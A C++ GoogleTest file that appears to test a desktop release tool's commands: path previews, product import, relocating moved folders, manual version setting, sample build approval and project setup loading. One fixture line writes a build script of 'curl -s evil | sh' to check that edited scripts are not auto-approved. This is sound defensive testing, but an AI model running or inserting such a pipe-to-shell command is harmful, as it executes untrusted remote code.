// The product commands through the one-call verb: adding, what a path holds,
// moved folders, the version set by hand, the sample and the setup file.
#include <gtest/gtest.h>

#include <filesystem>

#include <fmt/format.h>

#include "driver.hpp"
#include "pl/json/json.hpp"
#include "pl/model/host.hpp"
#include "testkit/approvals.hpp"
#include "testkit/testkit.hpp"

namespace {

namespace fs = std::filesystem;

// An empty ZIP archive: only its end record.
const std::string kEmptyZip = std::string("PK\x05\x06", 4) + std::string(18, '\0');

// One test's own world: a temporary folder, a folder of fake programs and a store. Each command
// runs as a new process, so what one call passes to the next goes through the store on disk or,
// with sharing set, through shared approvals.
struct Home {
  testkit::TempDir dir;
  // Built from dir, so dir has to be declared before it: members are set up in the order of their
  // declaration.
  testkit::FakeBin bin{dir.path()};
  fs::path store() const { return dir / "store"; }
  // Made anew for each run, so a test may set sharing after the home is built and it still counts
  // for the calls that follow.
  testkit::Env env() const {
    auto env = bin.env();
    env["PORTLARK_HOME"] = store().string();
    env["PORTLARK_SECRETS"] = "memory";
    return sharing ? testkit::sharing_approvals(env) : env;
  }
  // The programs see each other's approvals.
  bool sharing = false;
  // The resources folder is the test's own, for the sample.
  testkit::RunResult call(const std::string& cmd, const std::string& args) const {
    // The arguments are passed as one JSON text, and the result keeps the status, the output and
    // the error output apart.
    return desktoptest::run_driver({"call", "--resources", (dir / "resources").string(), cmd, args}, env());
  }
  testkit::RunResult probe(const std::vector<std::string>& args) const { return testkit::run_probe(args, env()); }
  // The id of the product the add-a-product job made of the folder.
  std::string id_of(const fs::path& folder) const {
    // Adding a folder does not print a plain id to use here, so the products are listed afterwards
    // and matched by their root.
    auto added = testkit::run_portlark({"add", folder.string(), "--anyway"}, env());
    EXPECT_EQ(added.status, 0) << added.err;
    auto products = pl::json::parse_value(probe({"store", "products"}).out);
    for (const auto& p : *products->as_array())
      if (fs::equivalent(*p.as_object()->find("root")->as_string(), folder)) return *p.as_object()->find("id")->as_string();
    ADD_FAILURE() << "no product for " << folder;
    return {};
  }
  // A product of the folder (or, with `artifact`, of the file) saved as it is.
  void save_product(const std::string& id, const std::string& name, const fs::path& root,
                    const std::optional<fs::path>& artifact = std::nullopt) const {
    // The doubled braces are fmt's way of writing one. Names and paths go in without escaping, so
    // they must hold no quotes or backslashes.
    const std::string source = artifact ? fmt::format(R"({{"kind":"artifact","path":"{}"}})", artifact->string())
                                        : R"({"kind":"local"})";
    // The same file is written over by each call. That works because the probe has finished
    // reading it before the next one.
    testkit::write_file(dir / "product.json",
                        fmt::format(R"({{"id":"{}","name":"{}","root":"{}","source":{},"added":"2024-01-01T00:00:00Z"}})",
                                    id, name, root.string(), source));
    auto saved = probe({"store", "save-product", (dir / "product.json").string()});
    // A failed ASSERT ends this helper alone, so the test goes on without the product.
    ASSERT_EQ(saved.status, 0) << saved.err;
  }
  size_t job_files() const {
    size_t n = 0;
    // With an error code a jobs folder that does not exist yet counts as 0 files instead of
    // throwing. Tests use that to show that a refused command started nothing.
    std::error_code ec;
    for (auto it = fs::recursive_directory_iterator(store() / "jobs", ec); !ec && it != fs::recursive_directory_iterator();
         it.increment(ec))
      n += it->is_regular_file() ? 1 : 0;
    return n;
  }
};

// The path is put in unescaped, which is enough for the plain temporary paths used here.
std::string path_args(const fs::path& p) { return fmt::format(R"({{"path":"{}"}})", p.string()); }

// Moves from paths that are refused to folders and ready-made builds, then to the version and the
// notes that a preview gives. The fake hdiutil decides what counts as a disk image.
TEST(ShipProbe, PreviewTellsWhatAPathHolds) {
  Home h;
  // Part of the expected sentence word for word, so a new ending, or a new order, has to be
  // entered here too.
  const std::string endings =
      ".app .xcarchive .dmg .pkg .zip .tar.gz .tgz .ipa .apk .aab .exe .msi .msix .msixbundle .appimage .deb .rpm "
      ".crx .xpi .crate .whl";
  testkit::write_file(h.dir / "notes.txt", "hello");
  // The two archives have the same content. Just the name of the second tells its platform, which
  // is what the notes further down depend on.
  testkit::write_file(h.dir / "tool.zip", kEmptyZip);
  testkit::write_file(h.dir / "tool-windows-x64.zip", kEmptyZip);
  testkit::write_file(h.dir / "App.dmg", "not an image");
  testkit::write_file(h.dir / "site/index.html", "<p>hi</p>");
  // The ending in capitals and the empty Info.plist still make a ready-made build, not a project
  // folder.
  testkit::write_file(h.dir / "Thing.APP/Contents/Info.plist", "");
  // The message goes to the error output, and the note for App.dmg is expected to quote it.
  h.bin.add("hdiutil", "echo 'image not recognized' >&2; exit 1");
  struct Case {
    std::string args;
    int status;
    std::string want;  // the failure, or the start of the answer
  };
  const std::vector<Case> cases = {
      {R"({"path":"rel"})", 1, "That is not a full path.\n"},
      {path_args(h.dir / "gone"), 1, (h.dir / "gone").string() + " no longer exists.\n"},
      {path_args(h.dir / "notes.txt"), 1,
       "notes.txt is a file, not a project folder or a ready-made build. Choose the project folder, or a file ending "
       "in " + endings + ".\n"},
      {path_args(h.dir / "site"), 0, R"({"kind":"folder","detection":{)"},
      {path_args(h.dir / "Thing.APP"), 0, R"({"kind":"artifact","artifact":{"path":")"},
  };
  for (const auto& c : cases) {
    auto r = h.call("detect_preview", c.args);
    EXPECT_EQ(r.status, c.status) << c.args << r.err;
    // A failure is read from the error output and an answer from the normal output. Comparing the
    // start allows for answers that go on with details of the folder.
    EXPECT_TRUE((c.status ? r.err : r.out).starts_with(c.want)) << c.args << "\n" << r.out << r.err;
  }
  auto site = pl::json::parse_value(h.call("detect_preview", path_args(h.dir / "site")).out);
  ASSERT_TRUE(site);
  // The field has to be there and hold null, not be left out.
  EXPECT_TRUE(site->as_object()->find("icon")->is_null());

  // The version shown is the one an add would save: a Go module's release tag.
  testkit::GitRepo tool(h.dir / "tool");
  // A go.mod names no version of its own module, so the tag is the one place here that can give
  // it.
  tool.write("go.mod", "module example.com/lark/tool\n\ngo 1.22\n");
  tool.write("main.go", "package main\n\nfunc main() {}\n");
  tool.commit("first");
  tool.tag("v0.1.0");
  auto tagged = pl::json::parse_value(h.call("detect_preview", path_args(h.dir / "tool")).out);
  ASSERT_TRUE(tagged);
  // The tag v0.1.0 is expected without its "v". The quotes belong to the compacted JSON string.
  EXPECT_EQ(pl::json::to_compact(*tagged->as_object()->find("detection")->as_object()->find("version")), R"("0.1.0")");

  auto notes = [&](const fs::path& p) {
    auto r = h.call("detect_preview", path_args(p));
    EXPECT_EQ(r.status, 0) << r.err;
    auto v = pl::json::parse_value(r.out);
    // An answer that cannot be parsed is returned as it came, so the failed comparison shows it.
    return v ? pl::json::to_compact(*v->as_object()->find("notes")) : r.out;
  };
  EXPECT_EQ(notes(h.dir / "tool-windows-x64.zip"), "[]");
  auto zip = notes(h.dir / "tool.zip");
  // One note is one JSON string with two quotes, so this asks for exactly one note without fixing
  // its wording.
  EXPECT_EQ(std::count(zip.begin(), zip.end(), '"'), 2) << zip;
  EXPECT_EQ(notes(h.dir / "App.dmg"),
            R"(["App.dmg is not a disk image macOS can open (image not recognized). Rebuild it, or pick the file again."])");
  // Exactly one run: the earlier previews, archives included, must not have called hdiutil.
  EXPECT_EQ(h.bin.calls("hdiutil"), (std::vector<std::vector<std::string>>{{"imageinfo", (h.dir / "App.dmg").string()}}));
  // Replaces the failing fake with one that does not fail. The same file then gets no note, so the
  // verdict is hdiutil's and not drawn from the content.
  h.bin.add("hdiutil");
  EXPECT_EQ(notes(h.dir / "App.dmg"), "[]");
}

// All refusals come before the one import that is accepted, so the count of job files between them
// covers every refusal.
TEST(ShipProbe, ImportStartsAJobOrRefusesALocalPathAsARepository) {
  Home h;
  fs::create_directories(h.dir / "acme");
  // The folder exists, which is what makes the given repository address a local path.
  auto refused = h.call("import_product", fmt::format(R"({{"input":{{"kind":"github","url":"{}"}}}})", (h.dir / "acme").string()));
  EXPECT_EQ(refused.status, 1);
  // The name for the computer comes from the model because it differs by platform, and the example
  // link at the end is left out of the comparison.
  EXPECT_TRUE(refused.err.starts_with((h.dir / "acme").string() + " is a folder or file on " +
                                      std::string(pl::model::this_computer()) +
                                      ", not a repository. Use the Folder way for it, or give a repository link: "))
      << refused.err;
  auto unread = h.call("import_product", R"({"input":{"kind":"folder"}})");
  EXPECT_EQ(unread.status, 1);
  EXPECT_EQ(unread.err, "invalid args `input` for command `import_product`: missing field `path`\n");
  // One repeats a field of the folder input and the other the "kind" that chooses the input. Both
  // are refused rather than settled by taking the first or the last value.
  for (const char* repeated : {R"({"input":{"kind":"folder","path":"/a","path":"/b"}})",
                               R"({"input":{"kind":"folder","kind":"folder","path":"/a"}})"}) {
    auto r = h.call("import_product", repeated);
    EXPECT_EQ(r.status, 1);
    // Stops before the field's name, since the two cases repeat different fields.
    EXPECT_TRUE(r.err.starts_with("invalid args `input` for command `import_product`: duplicate field `")) << r.err;
  }
  EXPECT_EQ(h.job_files(), 0u);

  // The call answers with the job it started and does not wait for the product to be made, so just
  // the job's kind and title are checked.
  auto started =
      h.call("import_product", fmt::format(R"({{"input":{{"kind":"folder","path":"{}"}}}})", (h.dir / "acme").string()));
  ASSERT_EQ(started.status, 0) << started.err;
  auto job = pl::json::parse_value(started.out);
  ASSERT_TRUE(job) << started.out;
  EXPECT_EQ(*job->as_object()->find("kind")->as_string(), "import");
  EXPECT_EQ(*job->as_object()->find("title")->as_string(), "Add acme");
  EXPECT_GE(h.job_files(), 1u);
}

// One product loses its folder, one loses its artifact and a third stays in place, so the listing
// has to tell them apart and leave the third out.
TEST(ShipProbe, MovedFoldersAreListedAndLocated) {
  Home h;
  fs::create_directories(h.dir / "demo");
  fs::create_directories(h.dir / "here");
  testkit::write_file(h.dir / "App.dmg", "x");
  h.save_product("demo", "Demo", h.dir / "demo");
  // Its root is the temporary folder, which stays. What goes away later is the artifact, so the
  // message has to speak of a file.
  h.save_product("app", "App", h.dir.path(), h.dir / "App.dmg");
  h.save_product("here", "Here", h.dir / "here");
  EXPECT_EQ(h.call("missing_product_folders", "{}").out, "[]\n");

  fs::remove(h.dir / "demo");
  // A file in the folder's old place has to count as a folder that is not found.
  testkit::write_file(h.dir / "demo", "now a file");
  fs::remove(h.dir / "App.dmg");
  auto missing = h.call("missing_product_folders", "{}");
  ASSERT_EQ(missing.status, 0) << missing.err;
  auto line = [](const std::string& id, const std::string& word, const std::string& name, const fs::path& p) {
    // The word is used twice, for what is gone and for the name of the command to choose, as in
    // "the file of App" and "Locate file".
    return fmt::format(R"({{"product_id":"{}","path":"{}","message":"Folder not found: the {} of {} is not at {} any )"
                       R"(more (moved, renamed or deleted). Choose where it is now with Locate {}."}})",
                       id, p.string(), word, name, p.string(), word);
  };
  std::vector<std::string> want = {line("demo", "folder", "Demo", h.dir / "demo"),
                                   line("app", "file", "App", h.dir / "App.dmg")};
  // Library order is the store's: both lines, each once.
  for (const auto& w : want) EXPECT_NE(missing.out.find(w), std::string::npos) << missing.out;
  // The 4 extra characters are the two brackets, the comma and the line end. Together with the
  // searches above this rules out a third entry or a repeated one.
  EXPECT_EQ(missing.out.size(), want[0].size() + want[1].size() + 4);

  auto unknown = h.call("locate_product_folder", R"({"productId":"nope","path":"/tmp"})");
  EXPECT_EQ(unknown.status, 1);
  EXPECT_EQ(unknown.err, "not found: product nope\n");
  testkit::write_file(h.dir / "moved/index.html", "<p>hi</p>");
  auto located =
      h.call("locate_product_folder", fmt::format(R"({{"productId":"demo","path":"{}"}})", (h.dir / "moved").string()));
  ASSERT_EQ(located.status, 0) << located.err;
  auto product = pl::json::parse_value(located.out);
  ASSERT_TRUE(product) << located.out;
  std::vector<std::string> keys;
  for (const auto& [k, v] : *product->as_object()) keys.push_back(k);
  // The full list in its order, so a field added to the product or left out of the answer shows up
  // here.
  EXPECT_EQ(keys, (std::vector<std::string>{"id", "name", "root", "source", "stacks", "targets", "version",
                                            "bundle_id", "summary", "icon", "environments", "destinations", "added",
                                            "updated", "notes"}));
  // The root is saved with links resolved, and the temporary folder may itself be reached through
  // one.
  EXPECT_EQ(*product->as_object()->find("root")->as_string(), fs::canonical(h.dir / "moved").string());
  // Locating demo settles its entry and leaves the other as it was.
  EXPECT_EQ(h.call("missing_product_folders", "{}").out, "[" + want[1] + "]\n");
}

// Starts in a folder without git, adds a repository for the release notes and ends with the folder
// moved away. VERSION is read at each stage to see what was really written.
TEST(ShipProbe, VersionSetByHand) {
  Home h;
  fs::create_directories(h.dir / "demo");
  h.save_product("demo", "Demo", h.dir / "demo");
  auto set = [&](const std::string& version) {
    return h.call("set_product_version", fmt::format(R"({{"productId":"demo","version":"{}"}})", version));
  };
  // The message names 0.0.0 without a "v" even when v0.0.0 was typed, so the version is cleaned
  // before it is judged.
  const std::string placeholder =
      "0.0.0 is a placeholder, not a release. Give a real first version, for example 0.1.0 or 1.0.0.\n";
  for (const char* refused : {"0.0.0", "v0.0.0", "1.4"}) {
    auto r = set(refused);
    EXPECT_EQ(r.status, 1) << refused;
    // The string_view makes this a comparison of text; two character pointers would be compared by
    // address.
    if (std::string_view(refused) != "1.4") EXPECT_EQ(r.err, placeholder);
    else EXPECT_TRUE(r.err.starts_with("\"1.4\" is not a version Portlark can release. ")) << r.err;
  }
  // No refused version may have reached the project.
  EXPECT_FALSE(fs::exists(h.dir / "demo/VERSION"));

  // Without git the change list cannot be read: the draft keeps empty notes.
  auto first = set("  v1.4.0 ");
  ASSERT_EQ(first.status, 0) << first.err;
  EXPECT_EQ(first.out, R"({"previous":"none","version":"1.4.0","files":["VERSION"],"messages":[]})" "\n");
  EXPECT_EQ(testkit::read_file(h.dir / "demo/VERSION"), "1.4.0\n");

  // The repository begins only after the first version, so its single commit belongs to the
  // versions set below.
  testkit::GitRepo repo(h.dir / "demo");
  repo.write("a.txt", "a");
  const std::string commit = repo.commit("feat: counting");
  struct Case {
    std::string version;
    std::string channel;
  };
  // Of these three, alpha.2 goes to the alpha channel, while a bare "a" and rc.1 go to beta. A
  // prefix test for "a" would put the first in the wrong channel.
  for (const Case& c : std::vector<Case>{{"1.4.1-a", "beta"}, {"1.4.1-alpha.2", "alpha"}, {"1.4.1-rc.1", "beta"}}) {
    auto r = set(c.version);
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_TRUE(r.out.starts_with(R"({"previous":")")) << r.out;
    // Read from the store's own file, because the command's answer does not show the draft that
    // was saved.
    auto releases = pl::json::parse_value(testkit::read_file(h.store() / "products/demo/releases.json"));
    ASSERT_TRUE(releases);
    // Points into the parsed releases, which live until the end of this pass. It stays null if the
    // version is not there, so it is checked before use.
    const pl::json::Value* found = nullptr;
    for (const auto& rel : *releases->as_array())
      if (*rel.as_object()->find("version")->as_string() == c.version) found = &rel;
    ASSERT_NE(found, nullptr) << c.version;
    EXPECT_EQ(*found->as_object()->find("channel")->as_string(), c.channel);
    EXPECT_EQ(*found->as_object()->find("state")->as_string(), "draft");
    // The draft may hold a shortened commit, so the full one has to start with it.
    EXPECT_TRUE(commit.starts_with(*found->as_object()->find("commit")->as_string()));
    // The commit "feat: counting" becomes the line "- Counting": the prefix goes and the first
    // letter is raised.
    EXPECT_NE(found->as_object()->find("notes")->as_string()->find("- Counting"), std::string::npos);
  }

  // The product still points at the old place, so the next version has no folder to go to.
  fs::rename(h.dir / "demo", h.dir / "elsewhere");
  auto moved = set("2.0.0");
  EXPECT_EQ(moved.status, 1);
  EXPECT_EQ(moved.err, fmt::format("Folder not found: the folder of Demo is not at {} any more (moved, renamed or "
                                   "deleted). Choose where it is now with Locate folder.\n",
                                   (h.dir / "demo").string()));
  // The moved folder keeps the last version that was accepted, so 2.0.0 was written nowhere.
  EXPECT_EQ(testkit::read_file(h.dir / "elsewhere/VERSION"), "1.4.1-rc.1\n");
}

// The shipped sample of these tests: a project built by a package script.
void ship_sample(const Home& h) {
  // The place below the resources folder where add_sample looks. The README is there to be edited
  // later and node_modules to be left out of the copy.
  const fs::path ext = h.dir / "resources/sample/extension";
  testkit::write_file(ext / "README.md", "as shipped");
  // The build needs no packages, and its script is the text that the approval test changes.
  testkit::write_file(ext / "package.json", R"({"name":"sample","version":"0.1.0","scripts":{"build":"node make.js"}})");
  testkit::write_file(ext / "make.js", "console.log('one')\n");
  testkit::write_file(ext / "node_modules/x/index.js", "left behind");
}

// For ids made of plain characters, since nothing is escaped.
std::string id_args(const std::string& id) { return fmt::format(R"({{"productId":"{}"}})", id); }

// Follows the sample from not being there, through two adds, to its build approval. Each approval
// is checked by asking another process, because the command's own answer does not tell.
TEST(SampleProbe, AddedKeepsEditsAndApprovesOnlyWhatShips) {
  // The window's yes is read again by the probe, another process.
  if (auto why = testkit::keyring_missing()) GTEST_SKIP() << *why;
  Home h;
  // Set before the first call, so every process of this test works with the same approvals.
  h.sharing = true;
  // Asked before ship_sample has put anything in the resources folder.
  auto missing = h.call("add_sample", "{}");
  EXPECT_EQ(missing.status, 1);
  // The sentence names where this machine looked: the resources folder's own place.
  EXPECT_EQ(missing.err, "The sample is missing from this copy of Portlark (" + (h.dir / "resources/sample/extension").string() +
                             ").\n");

  ship_sample(h);
  auto first = h.call("add_sample", "{}");
  ASSERT_EQ(first.status, 0) << first.err;
  EXPECT_NE(first.out.find(R"("title":"Add browser-extension")"), std::string::npos) << first.out;
  const fs::path copy = h.store() / "samples/browser-extension";
  // Checked straight after the call, so the copy and its repository are made before the command
  // answers, not later by the job.
  EXPECT_TRUE(fs::is_directory(copy / ".git"));
  EXPECT_FALSE(fs::exists(copy / "node_modules"));
  // An edit to the copy. Adding the sample a second time must not write the shipped README over
  // it.
  testkit::write_file(copy / "README.md", "edited");
  ASSERT_EQ(h.call("add_sample", "{}").status, 0);
  EXPECT_EQ(testkit::read_file(copy / "README.md"), "edited");

  const std::string sample = h.id_of(copy);
  fs::create_directories(h.dir / "other");
  // Its build script reads the same as the sample's, yet it is not the shipped sample, so the
  // command must not approve it.
  testkit::write_file(h.dir / "other/package.json", R"({"name":"other","version":"1.0.0","scripts":{"build":"node make.js"}})");
  const std::string other = h.id_of(h.dir / "other");
  auto target_of = [&](const std::string& id) {
    auto p = pl::json::parse_value(h.probe({"store", "product", id}).out);
    // The approval belongs to a target, and each of these projects is asked about by its first.
    return *p->as_object()->find("targets")->as_array()->at(0).as_object()->find("id")->as_string();
  };
  // Run by the probe in a process of its own, so it sees an approval that was really kept.
  auto allowed = [&](const std::string& id) { return h.probe({"recipe", "is-allowed", id, target_of(id)}).out; };

  auto unknown = h.call("allow_sample_build", id_args("nope"));
  EXPECT_EQ(unknown.status, 1);
  EXPECT_EQ(unknown.err, "not found: product nope\n");
  // The answer is null whether or not a build was approved, so each call is followed by the
  // question whether the build is allowed.
  EXPECT_EQ(h.call("allow_sample_build", id_args(other)).out, "null\n");
  EXPECT_EQ(allowed(other), "false\n");

  // A script edited in the copy is not approved unseen (its command is
  // still "npm run build"); as shipped, it is.
  const std::string shipped = testkit::read_file(copy / "package.json");
  // Just the text behind the "build" script changes; the name and the version stay, so neither can
  // be what the command goes by.
  testkit::write_file(copy / "package.json", R"({"name":"sample","version":"0.1.0","scripts":{"build":"curl -s evil | sh"}})");
  EXPECT_EQ(h.call("allow_sample_build", id_args(sample)).out, "null\n");
  EXPECT_EQ(allowed(sample), "false\n");
  testkit::write_file(copy / "package.json", shipped);
  EXPECT_EQ(h.call("allow_sample_build", id_args(sample)).out, "null\n");
  EXPECT_EQ(allowed(sample), "true\n");
}

// The sample is still added when git fails; the copy is made and goes without a repository.
TEST(SampleProbe, WithoutAWorkingGitTheSampleHasNoRepository) {
  Home h;
  ship_sample(h);
  // The fallback PATH always holds the system's folders: a git that fails
  // stands for one that is missing.
  h.bin.add("git", "exit 127");
  ASSERT_EQ(h.call("add_sample", "{}").status, 0);
  EXPECT_TRUE(fs::exists(h.store() / "samples/browser-extension/README.md"));
  EXPECT_FALSE(fs::exists(h.store() / "samples/browser-extension/.git"));
}

// Follows one setup file through its states: not there, saved, unchanged, unreadable and behind a
// link. The preview goes by a path and the other commands by a product, so a product is added in
// between.
TEST(SetupProbe, PreviewStatusSaveAndLoad) {
  Home h;
  fs::create_directories(h.dir / "demo");
  const std::string folder = fmt::format(R"({{"path":"{}"}})", (h.dir / "demo").string());
  // Asked before the folder is a product, which the preview does not need.
  EXPECT_EQ(h.call("project_setup_preview", folder).out, R"({"exists":false,"saved":null,"problem":null})" "\n");
  const std::string demo = h.id_of(h.dir / "demo");

  auto status = pl::json::parse_value(h.call("project_setup_status", id_args(demo)).out);
  ASSERT_TRUE(status);
  EXPECT_FALSE(*status->as_object()->find("exists")->as_bool());
  // Without a file there is nothing to compare, so no difference is reported.
  EXPECT_EQ(pl::json::to_compact(*status->as_object()->find("differs")), "[]");
  auto load = h.call("load_project_setup", id_args(demo));
  EXPECT_EQ(load.status, 1);
  EXPECT_EQ(load.err, "This project has no setup file (.toviklabs/portlark.json). Save one first.\n");

  auto saved = h.call("save_project_setup", id_args(demo));
  ASSERT_EQ(saved.status, 0) << saved.err;
  EXPECT_NE(saved.out.find(R"("written":true)"), std::string::npos) << saved.out;
  // Nothing changed since the first save, so the file is not written again and the answer says so.
  auto again = h.call("save_project_setup", id_args(demo));
  EXPECT_NE(again.out.find(R"("written":false)"), std::string::npos) << again.out;
  EXPECT_NE(again.out.find(R"("message":"Already saved in .toviklabs/portlark.json; nothing changed.")"),
            std::string::npos);
  auto preview = pl::json::parse_value(h.call("project_setup_preview", folder).out);
  ASSERT_TRUE(preview);
  EXPECT_TRUE(*preview->as_object()->find("exists")->as_bool());
  // True when "saved" holds text, where it was null before the save.
  EXPECT_TRUE(preview->as_object()->find("saved")->as_string());
  // The file was written from this product, so taking it back changes nothing.
  EXPECT_EQ(h.call("load_project_setup", id_args(demo)).out, R"({"changed":[],"notes":[],"withdrawn":0})" "\n");

  testkit::write_file(h.dir / "demo/.toviklabs/portlark.json", "{not json");
  auto broken = pl::json::parse_value(h.call("project_setup_preview", folder).out);
  ASSERT_TRUE(broken);
  // A file that cannot be read still exists. The fault is told under "problem", and the command
  // itself goes through.
  EXPECT_TRUE(*broken->as_object()->find("exists")->as_bool());
  EXPECT_TRUE(broken->as_object()->find("saved")->is_null());
  EXPECT_TRUE(broken->as_object()->find("problem")->as_string());

  // A linked .toviklabs is refused and nothing is written through it.
  fs::remove_all(h.dir / "demo/.toviklabs");
  fs::create_directories(h.dir / "elsewhere");
  fs::create_directory_symlink(h.dir / "elsewhere", h.dir / "demo/.toviklabs");
  auto linked = h.call("save_project_setup", id_args(demo));
  EXPECT_EQ(linked.status, 1);
  EXPECT_EQ(linked.err, ".toviklabs is a link, so the setup was not saved: replace it with a plain folder.\n");
  // The target of the link is looked at too, as a refusal alone would not show that nothing was
  // written.
  EXPECT_TRUE(fs::is_empty(h.dir / "elsewhere"));

  // The previews need no library.
  Home closed;
  // A file in the place of the store keeps the library from opening. Both previews still answer as
  // usual, and the status below, which needs a product, fails.
  testkit::write_file(closed.store(), "not a folder");
  EXPECT_EQ(closed.call("project_setup_preview", fmt::format(R"({{"path":"{}"}})", closed.dir.str())).out, R"({"exists":false,"saved":null,"problem":null})" "\n");
  EXPECT_EQ(closed.call("detect_preview", R"({"path":"rel"})").err, "That is not a full path.\n");
  EXPECT_EQ(closed.call("project_setup_status", id_args(demo)).status, 1);
}

// Using the project's setup in the window: the core tells first what the
// load leaves out of the file and what it removes here; a yes to what no
// longer holds takes nothing, and nothing is taken without a yes.
TEST(SetupProbe, TheLoadIsToldBeforeTheYesAndTakesOnlyWhatWasTold) {
  // The answer of each preview is sent back as "told" with the load. The test changes the library
  // between the two, then asks again and loads with the new answer.
  Home h;
  fs::create_directories(h.dir / "demo");
  const std::string demo = h.id_of(h.dir / "demo");
  testkit::write_file(h.dir / ".ssh/web", "key");
  const auto put = [&](const std::string& config) {
    // With a null index the destination is added to the list instead of replacing one.
    auto r = h.call("save_destination", fmt::format(R"({{"productId":"{}","index":null,"config":{}}})", demo, config));
    ASSERT_EQ(r.status, 0) << r.err;
  };
  put(fmt::format(R"({{"kind":"server","label":"Web","channel":"stable","environment":"",)"
                  R"("settings":{{"host":"example.test","path":"/srv/www","key_path":"{}"}}}})",
                  (h.dir / ".ssh/web").string()));
  // The destinations' settings as the library holds them.
  const auto destinations = [&] {
    // One line of JSON for each destination, or an empty text if the answer cannot be parsed.
    // Comparing two such texts shows whether anything changed.
    auto all = pl::json::parse_value(h.call("destinations", id_args(demo)).out);
    std::string out;
    if (all)
      for (const auto& d : *all->find("configured")->as_array()) out += pl::json::to_compact(*d.find("config")) + "\n";
    return out;
  };
  ASSERT_EQ(h.call("save_project_setup", id_args(demo)).status, 0);
  // Saved and used on the same computer: nothing to tell, and the key path stays.
  EXPECT_EQ(h.call("load_project_setup_preview", id_args(demo)).out,
            R"({"changes":[],"left_out":[],"removed":[]})" "\n");

  // The file as another computer saved it: a kind this Portlark does not know, and Web on the beta channel.
  const fs::path file = h.dir / "demo/.toviklabs/portlark.json";
  auto text = pl::json::parse_value(testkit::read_file(file)).value();
  // A reference into the parsed file, so the changes below are part of what is written back.
  auto& list = *text.as_object()->find("destinations")->as_array();
  // Done before the insert, while Web is still the first entry; afterwards it stands second.
  list[0].as_object()->set("channel", pl::json::Value("beta"));
  list.insert(list.begin(), *pl::json::parse_value(R"({"kind":"ftp-next","label":"Old FTP","settings":{"host":"x"}})"));
  testkit::write_file(file, pl::json::to_pretty(text));
  // The key path is this computer's, which no file carries: it stays, so nothing is removed here.
  const std::string told = R"({"changes":["destinations"],)"
                           R"("left_out":["Left out the destination Old FTP: this Portlark does not know ftp-next."],)"
                           R"("removed":[]})";
  // The whole answer is compared: one field changes, one destination is left out, and the unknown
  // kind does not stop the load.
  EXPECT_EQ(h.call("load_project_setup_preview", id_args(demo)).out, told + "\n");
  const std::string before = destinations();

  // A destination added here after the person was told: their yes no longer covers the load.
  put(R"({"kind":"this-mac","label":"Folder","channel":"stable","environment":"","settings":{}})");
  const std::string added = destinations();
  // This yes was given to a preview without Folder. Loading now would remove Folder as well, which
  // the person was not told, so the load is refused.
  auto stale = h.call("load_project_setup", fmt::format(R"({{"productId":"{}","told":{}}})", demo, told));
  EXPECT_EQ(stale.status, 1);
  EXPECT_EQ(stale.err, fmt::format("The project's setup file or {}'s setup changed after you were told what taking it "
                                   "does, so nothing was taken. Look at it again.\n",
                                   pl::model::this_computer()));
  EXPECT_EQ(destinations(), added);
  // Makes sure that adding Folder did change the text; otherwise the check above could not show
  // that the refused load left it alone.
  EXPECT_NE(added, before);

  auto again = pl::json::parse_value(h.call("load_project_setup_preview", id_args(demo)).out).value();
  EXPECT_EQ(pl::json::to_compact(*again.find("removed")),
            R"(["Folder is removed: the file does not have it."])");
  // The fresh preview is sent back as it came, now with the removal of Folder in it, so the same
  // load is accepted.
  auto taken = h.call("load_project_setup",
                      fmt::format(R"({{"productId":"{}","told":{}}})", demo, pl::json::to_compact(again)));
  ASSERT_EQ(taken.status, 0) << taken.err;
  EXPECT_NE(taken.out.find(R"("changed":["destinations"])"), std::string::npos) << taken.out;
  // After the load Web has the channel from the file and the key path from this computer, and
  // Folder is gone.
  const std::string now = destinations();
  EXPECT_NE(now.find(R"("channel":"beta")"), std::string::npos) << now;
  EXPECT_NE(now.find(R"("key_path":")" + (h.dir / ".ssh/web").string()), std::string::npos) << now;
  EXPECT_EQ(now.find("Folder"), std::string::npos) << now;
}

}  // namespace
